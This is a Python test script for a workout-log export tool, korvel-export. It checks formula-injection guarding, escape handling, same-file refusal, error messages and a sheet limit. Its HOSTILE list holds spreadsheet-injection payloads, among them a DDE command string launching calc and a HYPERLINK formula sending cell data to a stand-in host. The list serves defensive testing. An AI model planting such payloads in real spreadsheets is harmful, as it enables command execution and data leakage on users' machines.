"""korvel-export given backups someone else made: texts that a spreadsheet would take for
formulas or escapes, outputs that are the input, failed writes, and more exercises than
a workbook should hold sheets for. Run by CTest with Debian's /usr/bin/python3:

    check_hostile.py CASE --export PROGRAM --work DIR --sample DIR

Each case prints what it checked and exits non-zero on the first failure; a case whose
outside program is missing prints SKIPPED and exits 0.
"""
import os
import re
import resource
import shutil
import signal
import subprocess
import sys

sys.dont_write_bytecode = True  # nothing is written into the source tree
sys.path.insert(0, os.path.join(os.path.dirname(os.path.abspath(__file__)), os.pardir))
from check_cases import Skipped, case_arguments, check, run_case  # noqa: E402
sys.path.insert(0, os.path.dirname(os.path.abspath(__file__)))
import korvel_images as ki  # noqa: E402

import openpyxl  # noqa: E402


def run(args, limit=None, **kw):
    def restrict():
        signal.signal(signal.SIGXFSZ, signal.SIG_IGN)
        resource.setrlimit(resource.RLIMIT_FSIZE, (limit, limit))
    return subprocess.run([str(a) for a in args], capture_output=True, timeout=600,
                          preexec_fn=restrict if limit is not None else None, **kw)


def read(path):
    with open(path, "rb") as f:
        return f.read()


def soffice_or_skip():
    soffice = shutil.which("soffice")
    if soffice is None:
        raise Skipped("LibreOffice (soffice) is not installed")
    return soffice


def soffice_convert(args, profile, path, target, outdir, infilter=None):
    command = [soffice_or_skip(), "-env:UserInstallation=file://" + profile, "--headless"]
    if infilter:
        command.append("--infilter=" + infilter)
    r = subprocess.run(command + ["--convert-to", target, "--outdir", outdir, path], capture_output=True,
                       timeout=300)
    # One file, or with every sheet asked for, one per sheet ("NAME-SHEET.csv").
    name = os.path.splitext(os.path.basename(path))[0] + "." + target.split(":")[0]
    check(r.returncode == 0 and os.path.isdir(outdir) and os.listdir(outdir), "LibreOffice: %s" % r.stderr.decode())
    return os.path.join(outdir, name)


def image_of_texts(path, names, notes):
    """An image with an exercise per name, each with an entry per note."""
    records = []
    for n, name in enumerate(names):
        records.append((2, 0x100 + n, ki.exercise(name, ["Reps", "Notes", "Location"])))
        for k, note in enumerate(notes):
            records.append((1, 0x1000 + 0x100 * n + k, ki.entry(0x100 + n, 3793000000 + k * 86400, 1, {
                "Reps": [k], "Notes": note, "Location": note})))
    ki.write(path, ki.pdb(records))


# Texts a spreadsheet's CSV import takes for formulas, or that begin like them.
HOSTILE = [b"=1+1", b'=HYPERLINK("http://example.invalid/?"&C2;"x")', b"+1+2", b"-3+4", b"@SUM(1;2)",
           b"\t=1+1", b"\r=1+1", b"=cmd|' /C calc'!A0", b"-", b"=", b"+A1", b"@A1", b"=1,5"]


def case_formulas(args):
    """No text of a CSV becomes a formula in LibreOffice; with --raw-text the texts are exact."""
    work = args.work
    image = os.path.join(work, "hostile.pdb")
    image_of_texts(image, [b"=2+2", b"Plain", b"-Minus"], HOSTILE + [b"plain", b" =1+1", b"'=1+1", b"\n=1+1"])
    guarded = os.path.join(work, "guarded.csv")
    raw = os.path.join(work, "raw.csv")
    for out, extra in ((guarded, []), (raw, ["--raw-text"])):
        r = run([args.export, "-q", "--format", "csv", "-o", out] + extra + [image])
        check(r.returncode == 0 and r.stderr == b"", "korvel-export %r: %s" % (extra, r.stderr.decode()))
    import csv
    import io
    rows = {name: list(csv.reader(io.StringIO(read(path).decode("utf-8"), newline=""))) for name, path in
            (("guarded", guarded), ("raw", raw))}
    header = rows["raw"][0]
    notes = header.index("Notes")
    # --raw-text: the texts exactly; without it, an apostrophe before those that begin like a formula.
    for got_raw, got_guarded in zip(rows["raw"][1:], rows["guarded"][1:]):
        for title, exact, written in zip(header, got_raw, got_guarded):
            if title in ("Date", "Set", "Reps"):
                check(exact == written, "a number or date was changed: %r %r" % (exact, written))
                continue
            expect = "'" + exact if exact[:1] in ("=", "+", "-", "@", "\t", "\r") else exact
            check(written == expect, "%s: %r written as %r" % (title, exact, written))
    check(sorted({r[notes] for r in rows["raw"][1:]}) == sorted({t.decode() for t in HOSTILE} |
                                                                {"plain", " =1+1", "'=1+1", "\n=1+1"}),
          "--raw-text does not give the texts exactly: %r" % sorted({r[notes] for r in rows["raw"][1:]}))
    # The measures CSV's texts, the exercise names, by the same rule.
    names = {}
    for name, extra in (("guarded", []), ("raw", ["--raw-text"])):
        r = run([args.export, "-q", "--format", "measures", "-o", "-"] + extra + [image])
        check(r.returncode == 0 and r.stderr == b"", "korvel-export --format measures %r: %s" % (extra, r.stderr.decode()))
        names[name] = sorted({row[0] for row in csv.reader(io.StringIO(r.stdout.decode("utf-8"), newline=""))} -
                             {"Exercise"})
    check(names == {"guarded": ["'-Minus", "'=2+2", "Plain"], "raw": ["-Minus", "=2+2", "Plain"]},
          "the measures CSV's names: %r" % names)

    soffice_or_skip()
    profile = os.path.join(work, "profile")
    # The import LibreOffice chooses itself, and one given: comma separated, quote ",
    # UTF-8, from line 1, standard columns, language 0, quoted fields not as text,
    # special numbers detected, no space trimming, formulas evaluated.
    explicit = "Text - txt - csv (StarCalc):44,34,76,1,,0,false,true,false,false,false,0,true"
    counts = {}
    for name, path in (("guarded", guarded), ("raw", raw)):
        for how, infilter in (("default", None), ("explicit", explicit)):
            out = soffice_convert(args, profile, path, "fods", os.path.join(work, name + "-" + how), infilter)
            content = read(out).decode("utf-8")
            counts[(name, how)] = len(re.findall(r'table:formula="', content))
            if name == "guarded":
                check(counts[(name, how)] == 0, "%s import: %d formula cells from the CSV: %r" % (
                    how, counts[(name, how)], re.findall(r'table:formula="[^"]*"', content)[:5]))
    # The control: the same texts, exact, are formulas to LibreOffice.
    for how in ("default", "explicit"):
        check(counts[("raw", how)] >= 3 * 4, "--raw-text, %s import: only %d formula cells" % (how, counts[("raw", how)]))
    print("formulas: no formula cell in LibreOffice's default or explicit import; %d with --raw-text" %
          counts[("raw", "default")])


# Texts that hold what a workbook's strings read as escapes (_xHHHH_).
ESCAPES = [b"_x0041_", b"_x005F_", b"a_x000D_b", b"_x005F_x0041_", b"_x00e9__x0041_", b"_x0041", b"x_X0041_",
           b"__x0041__", b"_x0041_x0042_", b"_x12345_", b"\xe9_x00E9_"]


def case_escapes(args):
    """Texts holding _xHHHH_ read back exactly in openpyxl and LibreOffice."""
    work = args.work
    image = os.path.join(work, "escapes.pdb")
    names = [b"_x0041_ Row", b"Row _x005F_ x"]
    image_of_texts(image, names, ESCAPES)
    book_path = os.path.join(work, "escapes.xlsx")
    r = run([args.export, "-q", "-o", book_path, image])
    check(r.returncode == 0 and r.stderr == b"", "korvel-export: %s" % r.stderr.decode())
    want_notes = sorted(t.decode("cp1252") for t in ESCAPES)
    want_names = [n.decode("cp1252") for n in names]
    book = openpyxl.load_workbook(book_path)
    log = book["Log"]
    header = [c.value for c in log[1]]
    rows = list(log.iter_rows(min_row=2, values_only=True))
    got_notes = sorted({row[header.index("Notes")] for row in rows})
    check(got_notes == want_notes, "openpyxl reads the notes as %r" % got_notes)
    check(sorted({row[header.index("Location")] for row in rows}) == want_notes, "openpyxl: the locations")
    check(sorted({row[0] for row in rows}) == sorted(want_names), "openpyxl reads the names on the Log as %r" %
          sorted({row[0] for row in rows}))
    summary = [(c.value, c.hyperlink) for c in book["Summary"]["A"][2:4]]
    check([s[0] for s in summary] == want_names, "openpyxl reads the Summary's names as %r" % summary)
    check(all(s[1] is not None for s in summary), "a Summary name lost its link to its sheet")

    profile = os.path.join(work, "profile")
    # Every sheet as CSV: separator 44, quote 34, UTF-8, the values unformatted.
    outdir = os.path.join(work, "libreoffice")
    soffice_convert(args, profile, book_path, 'csv:Text - txt - csv (StarCalc):44,34,76,1,,0,false,true,false,false,false,-1',
                    outdir)
    import csv
    with open(os.path.join(outdir, "escapes-Log.csv"), encoding="utf-8", newline="") as f:
        theirs = list(csv.reader(f))
    notes = theirs[0].index("Notes")
    check(sorted({row[notes] for row in theirs[1:]}) == want_notes,
          "LibreOffice reads the notes as %r" % sorted({row[notes] for row in theirs[1:]}))
    check(sorted({row[0] for row in theirs[1:]}) == sorted(want_names), "LibreOffice reads the names as %r" %
          sorted({row[0] for row in theirs[1:]}))
    with open(os.path.join(outdir, "escapes-Summary.csv"), encoding="utf-8", newline="") as f:
        check([row[0] for row in list(csv.reader(f))[2:4]] == want_names, "LibreOffice: the Summary's names")
    # Sheet names follow their own rules, but every reader shows the same ones.
    theirs = sorted(n[len("escapes-"):-len(".csv")] for n in os.listdir(outdir))
    check(theirs == sorted(book.sheetnames), "LibreOffice names the sheets %r, openpyxl %r" % (theirs, book.sheetnames))
    print("escapes: %d texts read back exactly by openpyxl and LibreOffice" % len(ESCAPES))


def case_same_file(args):
    """An output that is the input is refused before anything is read, through any path."""
    work = args.work
    backup = os.path.join(work, "Korvel_DB.pdb")
    shutil.copy(os.path.join(args.sample, "Korvel_Data.pdb"), backup)
    os.symlink("Korvel_DB.pdb", os.path.join(work, "link.pdb"))
    os.link(backup, os.path.join(work, "hard.pdb"))
    os.makedirs(os.path.join(work, "sub"))
    image = os.path.join(work, "image")
    os.makedirs(image)
    shutil.copy(backup, os.path.join(image, "Korvel_Data.pdb"))
    before = read(backup)
    cases = []
    for fmt in ("xlsx", "csv", "xls"):
        for out in (backup, "Korvel_DB.pdb", os.path.join(work, "link.pdb"), os.path.join(work, "hard.pdb"),
                    os.path.join(work, "sub", "..", "Korvel_DB.pdb")):
            cases.append(([fmt, out, backup], backup))
            cases.append(([fmt, out, "link.pdb"], backup))
        cases.append(([fmt, os.path.join(image, "Korvel_Data.pdb"), image], os.path.join(image, "Korvel_Data.pdb")))
    for (fmt, out, source), guarded in cases:
        r = run([args.export, "--format", fmt, "-o", out, source], cwd=work)
        err = r.stderr.decode()
        check(r.returncode == 2 and err.count("\n") == 1 and err.startswith("korvel-export: ") and "is the image" in err,
              "%s -o %s %s: status %d, %r" % (fmt, out, source, r.returncode, err))
        check(read(guarded) == before and not [n for n in os.listdir(work) if "korvel-tmp" in n],
              "%s -o %s: the input was touched" % (fmt, out))
    r = run([args.export, "--format", "csv", "-o", os.path.join(work, "other.csv"), "link.pdb"], cwd=work)
    check(r.returncode == 0, "a different output was refused: %s" % r.stderr.decode())
    print("same file: %d outputs that are the input refused" % len(cases))


def case_messages(args):
    """One line each, ours, with the cause."""
    work = args.work
    target = os.path.join(work, "log.xlsx")
    with open(target, "w") as f:
        f.write("the previous workbook")
    r = run([args.export, "-o", target, args.sample], limit=4096)
    err = r.stderr.decode()
    check(r.returncode == 1 and err == "korvel-export: %s could not be written: File too large\n" % target,
          "a failed workbook write: %r" % err)
    check(read(target) == b"the previous workbook", "the previous workbook was not kept")
    for fmt in ("csv", "xls"):
        with open("/dev/full", "wb") as full:
            r = subprocess.run([args.export, "--format", fmt, "-o", "-", args.sample], stdout=full,
                               stderr=subprocess.PIPE)
        check(r.returncode == 1 and r.stderr.decode() ==
              "korvel-export: standard output could not be written: No space left on device\n",
              "%s to /dev/full: %r" % (fmt, r.stderr))
    mixed = os.path.join(work, "mixed")
    os.makedirs(mixed)
    shutil.copy(os.path.join(args.sample, "Korvel_Data.pdb"), mixed)
    with open(os.path.join(mixed, "broken.pdb"), "wb") as f:
        f.write(b"short")
    for fmt in ("xlsx", "csv", "xls"):
        r = run([args.export, "-q", "--format", fmt, "-o", os.path.join(work, "out." + fmt), mixed])
        err = r.stderr.decode()
        check(r.returncode == 0 and re.fullmatch(r"korvel-export: [^\n]*broken\.pdb: [^\n]*; left out of the handheld\n",
                                                 err), "%s, a file left out: %r" % (fmt, err))
    print("messages: a failed workbook, standard output full, a file left out: one line each")


def case_many_exercises(args):
    """At most 1,000 exercises get a sheet: those with the most entries, ties in list order."""
    if resource.getrlimit(resource.RLIMIT_NOFILE)[1] < 1200:
        raise Skipped("the hard limit of open files is below 1,200")
    work = args.work
    count = 1100
    entries = [3 if k == 1089 else 2 if k % 11 != 0 or k == 0 else 1 for k in range(count)]
    records = []
    for k in range(count):
        records.append((2, 0x100 + k, ki.exercise(b"Exercise %04d" % k, ["Reps"])))
        for e in range(entries[k]):
            records.append((1, 0x10000 + 4 * k + e, ki.entry(0x100 + k, 3793000000 + e * 86400, 1, {"Reps": [e + 1]})))
    image = os.path.join(work, "many.pdb")
    ki.write(image, ki.pdb(records))
    book_path = os.path.join(work, "many.xlsx")
    r = run([args.export, "-q", "-o", book_path, image])
    check(r.returncode == 0 and r.stderr == b"", "korvel-export: %s" % r.stderr.decode())
    book = openpyxl.load_workbook(book_path, read_only=True)
    sheets = book.sheetnames
    # The 1,001 with two entries tie below the one with three: the last two in list order
    # (1098 and 1099) lose; the sheets stay in list order.
    winners = [k for k in range(count) if entries[k] >= 2 and k not in (1098, 1099)]
    check(sheets == ["Summary", "Weeks", "Bodyweight weeks", "Log"] + ["Exercise %04d" % k for k in winners],
          "%d sheets; missing %r, extra %r" % (len(sheets), sorted(set("Exercise %04d" % k for k in winners) -
                                                                   set(sheets))[:5],
                                               sorted(set(sheets) - set("Exercise %04d" % k for k in winners))[:5]))
    tables, notes = ki.summary_tables(book["Summary"])
    listed = [row[0] for row in tables["Exercises"][2]]
    check(listed == ["Exercise %04d" % k for k in range(count)], "the Summary lists %d exercises" % len(listed))
    # Every exercise's bests, those without a sheet too.
    best_of = {row[0] for row in tables["Bests"][2]}
    trained = {row[0] for row in tables["Exercises"][2] if row[2] > 0}
    check(best_of == trained, "the Bests leave out %r" % sorted(trained - best_of)[:5])
    check(notes.count("sheet of their own") == 1 and
          "100 exercises have no sheet of their own: at most 1000 exercises" in notes, "the Summary's note: %r" % notes)
    log_rows = sum(1 for _ in book["Log"].iter_rows(min_row=2))
    check(log_rows == sum(entries), "the Log holds %d rows of %d" % (log_rows, sum(entries)))
    print("many exercises: %d sheets for %d exercises, the rest on the Log and the Summary" % (len(sheets) - 3, count))


CASES = {"formulas": case_formulas, "escapes": case_escapes, "same-file": case_same_file, "messages": case_messages,
         "many-exercises": case_many_exercises}


def main():
    args = case_arguments(CASES, {"export": True, "sample": True})
    return run_case(CASES, args)


if __name__ == "__main__":
    sys.exit(main())
